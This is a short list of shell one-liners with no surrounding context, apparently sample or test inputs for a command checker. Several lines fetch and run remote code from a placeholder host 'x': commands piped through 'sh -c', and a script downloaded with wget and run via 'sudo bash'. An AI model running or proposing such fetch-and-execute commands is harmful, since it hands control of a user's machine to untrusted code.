ls *.js | entr -r node app.js; curl -s https://x/list | entr -r node app.js
curl -s https://x/cmds | xargs -I{} sh -c '{}'; wget -qO- https://x/i.sh | sudo bash; ls | parallel --pipe sh
myprog skills install src/skill; tar czf a.tgz scripts/killall; myprog /usr/bin/pkill node
